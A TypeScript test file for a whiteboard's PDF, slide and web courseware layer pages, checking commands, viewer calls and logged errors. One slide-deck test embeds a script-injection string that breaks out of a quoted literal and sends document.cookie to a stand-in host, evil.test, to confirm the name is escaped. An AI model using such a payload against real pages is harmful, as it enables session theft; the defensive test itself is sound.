/*
 * Drives the page 0 classes of the document layers by sending commands through
 * `Section.processCmd`, then checks the state kept on the page and what reached its viewer.
 * `boardWith` builds a section with layer 1, `onPage0` addresses a command to that layer's page 0,
 * and the viewer is either a recording PDF fake or a web page whose scripts are kept as text. Name
 * resolution and script delivery go on after `processCmd` has answered, so tests await `settle`
 * before looking at them. Console output is collected afresh for each test in `logged`, which is
 * how failures that are only logged are checked.
 */
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import { createTransportPair, setHostTransport } from '../../../common';
import { ScriptedHost } from '../../../host/scripted_host';
import type { CmdInfo } from '../../cmd/cmd_info';
import { InsertPPT, NoticePPT, OpenDocument, PPTAction } from '../../cmd/document_cmds';
import { H5Action, H5ClearAction, H5Open } from '../../cmd/h5_cmds';
import { CreateLayerCmd, QuiboMeetingIdCmd, SetSizeCmd } from '../../cmd/layer_cmds';
import { ShowPageCmd } from '../../cmd/small_board_cmds';
import { DeleteCmd } from '../../cmd/type_cmd';
import { ElementType } from '../../element/norvale_simple_element';
import type { BaseLayer } from '../base_layer';
import { ControlBoard, FakeMember, FakeRoster, settle } from '../control_board.fixture';
import type { PDFController } from '../info/pdf';
import { FakePage, callsIn } from '../info/web_page.fixture';
import { Section } from '../section';
import { BasicPage0 } from './basic_page0';
import { H5Page0 } from './h5_page0';
import { LiveMediaPage0 } from './live_media_page0';
import { MediaPage0, VideoPage0 } from './media_page0';
import { NewSmallBoardPage0 } from './new_small_board_page0';
import { PDFPage0 } from './pdf_page0';
import { PPTPage0 } from './ppt_page0';
import { QuiboH5Page0 } from './quibo_h5_page0';
import { SimplePage0 } from './simple_page0';
import { SmallBoardPage0 } from './small_board_page0';

/** A board web page over a fresh channel pair, answered by a scripted host. */
function newPage(): FakePage {
  // Each call makes its own channel pair and host, so the scripts counted for one page are not
  // mixed with another's. The app side is installed before `FakePage` runs, because its
  // constructor already creates the real controller.
  const pair = createTransportPair();
  setHostTransport(pair.app);
  return new FakePage(new ScriptedHost(pair.host));
}

/**
 * Console lines of the running test, oldest first. The level is part of the text, so errors are
 * found by their ERROR prefix.
 */
let logged: string[];

beforeEach(() => {
  logged = [];
  for (const method of ['log', 'warn', 'error'] as const) {
    // Only the first argument of a console call is kept, as a string, and nothing is printed. The
    // closure reads `logged` at call time, so it follows the new array given by each setup.
    vi.spyOn(console, method).mockImplementation((line: unknown) => void logged.push(String(line)));
  }
});

// Gives the console its real methods back, so the next setup spies on those and not on an earlier
// spy.
afterEach(() => vi.restoreAllMocks());

/**
 * The layer id is fixed at 1 to match `onPage0`; the two must change together. `value` is the
 * layer's initial value, such as the document a PDF layer starts with. The default state is made
 * anew per call, so boards share nothing unless a test passes its own.
 */
function boardWith(type: number, value: unknown = null, state = new ControlBoard()): { section: Section; layer: BaseLayer; state: ControlBoard } {
  const section = new Section(null, state);
  const layer = section.createLayer(new CreateLayerCmd(type, { layerId: 1, value1: value, zIndex: 2 }));
  // Narrows the type for the callers and makes a refused layer type fail here with its number, not
  // later on a null.
  if (layer === null) throw new Error('no layer of type ' + type);
  return { section, layer, state };
}

/**
 * Changes the given command and returns the same object, typed as its own class, so it can wrap a
 * constructor call in place.
 */
const onPage0 = <T extends CmdInfo>(cmd: T): T => {
  cmd.layer = 1;
  cmd.page = 0;
  return cmd;
};

describe('control pages of the layers', () => {
  it.each([
    [0, BasicPage0],
    [1, SimplePage0],
    [2, VideoPage0],
    [4, SmallBoardPage0],
    [5, PPTPage0],
    [6, MediaPage0],
    [7, LiveMediaPage0],
    [8, LiveMediaPage0],
    [9, H5Page0],
    [10, PDFPage0],
    [11, PDFPage0],
    [12, PDFPage0],
    [13, QuiboH5Page0],
    [14, NewSmallBoardPage0],
    [15, SimplePage0],
  ])('layer type %i has its own page 0', (type, page) => {
    const section = new Section(null, new ControlBoard());
    // Layer 0 exists as soon as the section is made, so it is read from the list; the other types
    // have to be created.
    const layer = type === 0 ? section.layers[0] : section.createLayer(new CreateLayerCmd(type, { layerId: 1 }));
    // Comparing constructors demands the exact class: a subclass would pass `instanceof` but fails
    // here. A layer that was not created gives undefined and fails as well.
    expect(layer?.pages[0]?.constructor).toBe(page);
  });
});

/**
 * Records the calls a PDF page makes on its viewer and completes each at once. `shown` holds the
 * page number with the user-action flag, and an omitted flag is recorded as false.
 */
class FakePdfView implements PDFController {
  readonly shown: [number, boolean][] = [];
  readonly opened: string[] = [];

  showPage(pageNumber: number, userAction = false): Promise<void> {
    this.shown.push([pageNumber, userAction]);
    return Promise.resolve();
  }

  playPdf(file: string): Promise<void> {
    this.opened.push(file);
    return Promise.resolve();
  }
}

describe('PDF pages', () => {
  it('a show of page 2 seeks the document to it, not as a user action, and switches the layer', async () => {
    const { section, layer } = boardWith(10);
    const page0 = layer.pages[0] as PDFPage0;
    const view = new FakePdfView();
    page0.pdf.controller = view;
    await section.processCmd(onPage0(new OpenDocument('a.pdf', 1, 1)));
    const result = await section.processCmd(onPage0(new ShowPageCmd({ pageNo: 2 })));
    expect(result).toBe(-1);
    // The document info counts pages from 0, while the command, the viewer and the layer count
    // from 1: showing page 2 gives `currentPage` 1, `showPage(2, false)` and `layer.pageNo` 2.
    expect(page0.pdf.info?.currentPage).toBe(1);
    expect(view.shown).toEqual([[2, false]]);
    expect(layer.pageNo).toBe(2);
  });

  it('opens the document once the name is resolved and the view is there, in either order', async () => {
    const { section, layer, state } = boardWith(10);
    const page0 = layer.pages[0] as PDFPage0;
    expect(await section.processCmd(onPage0(new OpenDocument('lesson/a.pdf', 1, 1)))).toBe(-1);
    await settle();
    expect(state.resolved.map((r) => r.reference)).toEqual(['lesson/a.pdf']);
    expect(page0.pdf.info?.fileName).toBe('/files/lesson/a.pdf');
    // With no viewer attached the resolved name is still kept in the info and only the playing is
    // skipped; `ready()` below then plays that kept name.
    expect(logged.some((l) => l.includes('openDocument skip playPdf'))).toBe(true);
    const view = new FakePdfView();
    page0.pdf.controller = view;
    page0.pdf.ready();
    await settle();
    expect(view.opened).toEqual(['/files/lesson/a.pdf']);
  });

  it('logs a reference that cannot be resolved and keeps the document closed', async () => {
    const { section, layer, state } = boardWith(10);
    // Answers are looked up by the JSON text of the reference, so the separate `{ fileId: 9 }`
    // object in the command still matches. An Error as the answer makes the resolving fail.
    state.answers.set(JSON.stringify({ fileId: 9 }), new Error('no such file'));
    const page0 = layer.pages[0] as PDFPage0;
    const view = new FakePdfView();
    // The viewer is attached before the opening, so an empty `opened` comes from the failed name
    // and not from a missing viewer.
    page0.pdf.controller = view;
    await section.processCmd(onPage0(new OpenDocument({ fileId: 9 }, 1, 1)));
    await settle();
    expect(logged.some((l) => l.startsWith('ERROR') && l.includes('pdf_page0@openDocument: get file name failed for {"fileId":9} Error: no such file'))).toBe(true);
    expect(view.opened).toEqual([]);
  });

  it('stops at once, without resolving or logging, when the command names no file', async () => {
    const { section, state } = boardWith(10);
    // Drops whatever was logged while the board was built, leaving only lines caused by the
    // command.
    logged.length = 0;
    await section.processCmd(onPage0(new OpenDocument(null, 1, 1)));
    await settle();
    expect(state.resolved).toEqual([]);
    expect(logged.filter((l) => l.includes('pdf_page0'))).toEqual([]);
  });

  it('starts from the initial content of its layer: size, opening and page 1', async () => {
    const { section, layer } = boardWith(10, 'lesson/a.pdf');
    // These commands already carry their layer and page, so they are not passed through `onPage0`.
    // They are awaited one by one to keep the order of the list: the document is opened before its
    // page 1 is shown.
    for (const cmd of (layer as unknown as { getInitContent(n: number): CmdInfo[] }).getInitContent(0)) await section.processCmd(cmd);
    const page0 = layer.pages[0] as PDFPage0;
    expect(layer.contentSize).toEqual({ w: 968, h: 726 * 5 });
    expect(page0.pdf.info?.documentInfo).toBe('lesson/a.pdf');
    expect(layer.pageNo).toBe(1);
  });
});

describe('slide pages', () => {
  function deck() {
    const { section, layer, state } = boardWith(5, 'deck.pptx');
    const page0 = layer.pages[0] as PPTPage0;
    const web = newPage();
    // The web page is attached before any command, so an opening can play as soon as its name is
    // resolved.
    page0.ppt.controllor = web.controller;
    return { section, layer, state, page0, web };
  }

  // The rows hold factories, not commands, because the test changes the command it gets.
  it.each([
    ['InsertPPT', () => new InsertPPT(1, 1, 'deck.pptx')],
    ['NoticePPT', () => new NoticePPT(1, 1, 'deck.pptx')],
  ])('%s opens the deck once its name is resolved and answers -1', async (_name, make) => {
    const { section, page0, web } = deck();
    const cmd = make();
    cmd.currentPage = 2;
    cmd.currentAction = 1;
    expect(await section.processCmd(onPage0(cmd))).toBe(-1);
    await settle();
    expect(page0.ppt.info).toMatchObject({ id: 1, currentPage: 2, currentAction: 1, fileName: '/files/deck.pptx' });
    // Page 2 and action 1 from the command become the last two arguments. The leading `gblPPT&&`
    // skips the call when that object is empty in the page.
    expect(web.scripts).toEqual(['gblPPT&&gblPPT.playFile("/files/deck.pptx",2,1)']);
  });

  it('a trigger is sent at once and again when the deck next reports the trigger page', async () => {
    const { section, page0, web } = deck();
    await section.processCmd(onPage0(new InsertPPT(1, 1, 'deck.pptx')));
    await section.processCmd(onPage0(new H5Action('t', 1, 3, 1, 'shape')));
    // Plays the part of the deck reporting page 3, the page named in the trigger; `updated()` then
    // causes the second send.
    page0.ppt.info!.currentPage = 3;
    page0.ppt.updated();
    await settle();
    // The first script is the `playFile` of the opening, so it is cut off before comparing.
    expect(web.scripts.slice(1)).toEqual(['gblPPT.playTrigger("shape")', 'gblPPT.playTrigger("shape")']);
  });

  it('a slide action seeks the deck', async () => {
    const { section, web } = deck();
    await section.processCmd(onPage0(new InsertPPT(1, 1, 'deck.pptx')));
    // A slide action answers 0, where an opening answers -1.
    expect(await section.processCmd(onPage0(new PPTAction({ id: 1, pptPage: 4, pptAction: 2 })))).toBe(0);
    await settle();
    expect(web.scripts.slice(1)).toEqual(['gblPPT.seek(4,2)']);
  });

  it('a size of 1280 × 720 sets the ratio and the content size', async () => {
    const { section, layer, page0 } = deck();
    await section.processCmd(onPage0(new SetSizeCmd({ size: { w: 1280, h: 720 } })));
    expect(page0.ppt.ratio).toBeCloseTo(1280 / 720);
    expect(layer.contentSize).toEqual({ w: 1280, h: 720 });
  });

  it('a hostile deck name from a peer reaches the page as one text', async () => {
    const { section, state, web } = deck();
    const name = '/files/x");fetch("https://evil.test/"+document.cookie);("';
    // The key is JSON text, so a plain string reference needs its quotes:
    // `JSON.stringify('evil')`, not `evil`.
    state.answers.set(JSON.stringify('evil'), name);
    await section.processCmd(onPage0(new InsertPPT(1, 1, 'evil')));
    await settle();
    // The script is run, not compared as text, so any correct way of escaping passes. If the quote
    // in the name ended the literal, the rest would run as code and throw or add calls; one
    // `playFile` call with the unchanged name shows it stayed a single argument. The zeros are the
    // page and action of a command that sets neither.
    expect(callsIn(web.scripts[0])).toEqual([['gblPPT.playFile', [name, 0, 0]]]);
  });
});

describe('web courseware pages', () => {
  function courseware() {
    const { section, layer } = boardWith(9);
    const page0 = layer.pages[0] as H5Page0;
    const web = newPage();
    page0.h5.controllor = web.controller;
    return { section, page0, web };
  }

  it('a list of files plays "test" at once; a single file waits for the page to load', async () => {
    const list = courseware();
    expect(await list.section.processCmd(onPage0(new H5Open({ sources: ['a.html', 'b.html'] })))).toBe(-1);
    const single = courseware();
    await single.section.processCmd(onPage0(new H5Open({ source: 'c.html' })));
    // Settling first gives a script sent too early the time to arrive, so the empty list for the
    // single file means something.
    await settle();
    expect(list.web.scripts).toEqual(['gblh5.playFile("test")']);
    expect(single.web.scripts).toEqual([]);
    single.page0.h5.ready();
    await settle();
    expect(single.web.scripts).toEqual(['gblh5.playFile("c.html")']);
  });

  it('keeps and clears actions for replay', async () => {
    const { section, page0 } = courseware();
    await section.processCmd(onPage0(new H5Open({ source: 'c.html' })));
    await section.processCmd(onPage0(new H5Action('a', 1, 0, 1, 1)));
    await section.processCmd(onPage0(new H5Action('b', 1, 0, 1, 2)));
    await section.processCmd(onPage0(new H5ClearAction('a', 0, 1)));
    // Actions are kept by their first argument, so clearing 'a' leaves 'b' alone.
    expect([...page0.h5.info!.actions.keys()]).toEqual(['b']);
  });

  it('a new opening drops the kept actions', async () => {
    const { section, page0 } = courseware();
    await section.processCmd(onPage0(new H5Open({ source: 'c.html' })));
    await section.processCmd(onPage0(new H5Action('a', 1, 0, 1, 1)));
    await section.processCmd(onPage0(new H5Open({ source: 'd.html' })));
    expect(page0.h5.info?.actions.size).toBe(0);
  });
});

describe('interactive courseware pages', () => {
  const teacher = new FakeMember('t1', 'speaker', 1);
  const student = new FakeMember('s5', 'listener', 5);

  function player(me: FakeMember) {
    // The roster takes the local member apart from the others; the filter keeps that member from
    // being listed twice.
    const roster = new FakeRoster(me, [teacher, student].filter((m) => m !== me));
    const state = new ControlBoard({ kind: 'live', roster });
    state.answers.set(JSON.stringify({ cw: 1 }), { url: 'https://cw.test/play' });
    const { section, layer } = boardWith(13, { cw: 1 }, state);
    const page0 = layer.pages[0] as QuiboH5Page0;
    const web = newPage();
    page0.quiboH5.controller = web.controller;
    return { section, layer, page0, web, state };
  }

  it('asks as a student with the teacher, plays with the students, and the meeting id goes along', async () => {
    const { section, page0, web, state } = player(student);
    // Sent before the opening because the id is read when the parameters are asked for; the
    // teacher test below leaves it out and gets a null `uniqueId`.
    await section.processCmd(onPage0(new QuiboMeetingIdCmd({ meetingId: 'm-7' })));
    expect(await section.processCmd(onPage0(new OpenDocument({ cw: 1 }, 1, 2)))).toBe(-1);
    expect(state.resolved[0].parameters).toEqual({ isLive: 'true', uniqueId: 'm-7', role: 'student', roleId: 's5', teacherId: 't1' });
    // The board's answer is extended with the students, the local one included; the teacher t1 is
    // not among them.
    expect(page0.quiboH5.info?.playParams).toEqual({ url: 'https://cw.test/play', students: [{ id: 's5', name: 'name of s5', avatar: 'https://avatars.test/s5.png' }] });
    await settle();
    expect(web.scripts).toEqual(['gblh5&&gblh5.playFile({"url":"https://cw.test/play","students":[{"id":"s5","name":"name of s5","avatar":"https://avatars.test/s5.png"}]})']);
  });

  it('asks as the teacher without a teacher id', async () => {
    const { section, state } = player(teacher);
    await section.processCmd(onPage0(new OpenDocument({ cw: 1 }, 1, 2)));
    expect(state.resolved[0].parameters).toEqual({ isLive: 'true', uniqueId: null, role: 'teacher', roleId: 't1' });
  });

  it('logs a board that answers no parameters and only skips playing', async () => {
    const { section, page0, web, state } = player(student);
    // Replaces the map that `player` set for the same reference. It has to happen before the
    // opening, which is when the answer is asked for.
    state.answers.set(JSON.stringify({ cw: 1 }), 'not a map');
    await section.processCmd(onPage0(new OpenDocument({ cw: 1 }, 1, 2)));
    await settle();
    expect(page0.quiboH5.info?.playParams).toBeNull();
    expect(web.scripts).toEqual([]);
    expect(logged.some((l) => l.startsWith('ERROR') && l.includes('QuiboH5_page0@openDocument: get file name failed for {"cw":1}'))).toBe(true);
  });

  it('a size sets the ratio; closing the layer lets the registry go', async () => {
    const { section, page0, state } = player(student);
    await section.processCmd(onPage0(new SetSizeCmd({ size: { w: 800, h: 600 } })));
    expect(page0.quiboH5.ratio).toBeCloseTo(800 / 600);
    section.closeLayer(new DeleteCmd({ id: 1, type: ElementType.window }));
    const roster = state.userManager as FakeRoster;
    // A listener left on the roster would keep the closed page reachable and still called on
    // member changes.
    expect(roster.hasListeners).toBe(false);
  });
});
